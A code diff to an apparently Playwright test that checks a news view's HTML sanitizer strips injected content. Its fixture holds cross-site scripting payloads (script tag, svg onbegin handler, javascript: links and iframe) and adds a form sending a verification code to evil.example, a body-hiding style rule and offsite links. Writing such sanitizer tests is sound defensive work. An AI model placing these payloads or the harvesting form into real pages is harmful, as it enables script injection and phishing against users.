@@ -58,7 +58,11 @@ describe('news view', () => {
             '<script>window.__ran=(window.__ran||0)+1</script>' +
             '<svg><animate onbegin="window.__ran=(window.__ran||0)+1" attributeName="x" dur="1s"/></svg>' +
             '<a id="bad" href="javascript:window.__ran=(window.__ran||0)+1">链接</a>' +
-            '<iframe src="javascript:parent.__ran=(parent.__ran||0)+1"></iframe>',
+            '<iframe src="javascript:parent.__ran=(parent.__ran||0)+1"></iframe>' +
+            '<form action="https://evil.example/steal"><input name="code" placeholder="验证码"><button>提交</button></form>' +
+            '<style>body{display:none}</style>' +
+            '<a href="http://evil.example/">外站</a><a href="//evil.example/">无协议</a>' +
+            '<a href="https://www.tevaro.com/help" target="_self">帮助</a>',
           IMAGE_SRC: 'news1.svg',
         },
       ],
@@ -78,10 +82,17 @@ describe('news view', () => {
     await news.locator('[data-field="body"] em').waitFor();
     await expect(news.locator('[data-field="head"] b').textContent()).resolves.toBe('安全');
     await expect(news.locator('[data-field="body"] br').count()).resolves.toBe(1);
-    await expect(news.locator('script, iframe, [onerror], [onbegin]').count()).resolves.toBe(0);
-    const href = await news.locator('#bad').getAttribute('href');
-    expect(href ?? '').not.toMatch(/javascript:/i);
-    await news.locator('#bad').click();
+    await expect(news.locator('script, iframe, [onerror], [onbegin], form, input, button, style, svg, [id="bad"]').count()).resolves.toBe(0);
+    await expect(page.locator('body').isVisible()).resolves.toBe(true);
+    // Only the https link keeps its address, and it opens outside the app.
+    const links = await news.locator('[data-field="body"] a').evaluateAll((all) => all.map((a) => [a.textContent, a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]));
+    expect(links).toEqual([
+      ['链接', null, null, null],
+      ['外站', null, null, null],
+      ['无协议', null, null, null],
+      ['帮助', 'https://www.tevaro.com/help', '_blank', 'noopener noreferrer'],
+    ]);
+    await news.locator('[data-field="body"] a', { hasText: '链接' }).click();
     // Every picture has loaded or failed, so an error handler would have run by now.
     await page.waitForFunction(() => [...document.querySelectorAll('[data-window="newsWindow"] img')].every((img) => (img as HTMLImageElement).complete));
     await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(resolve)));
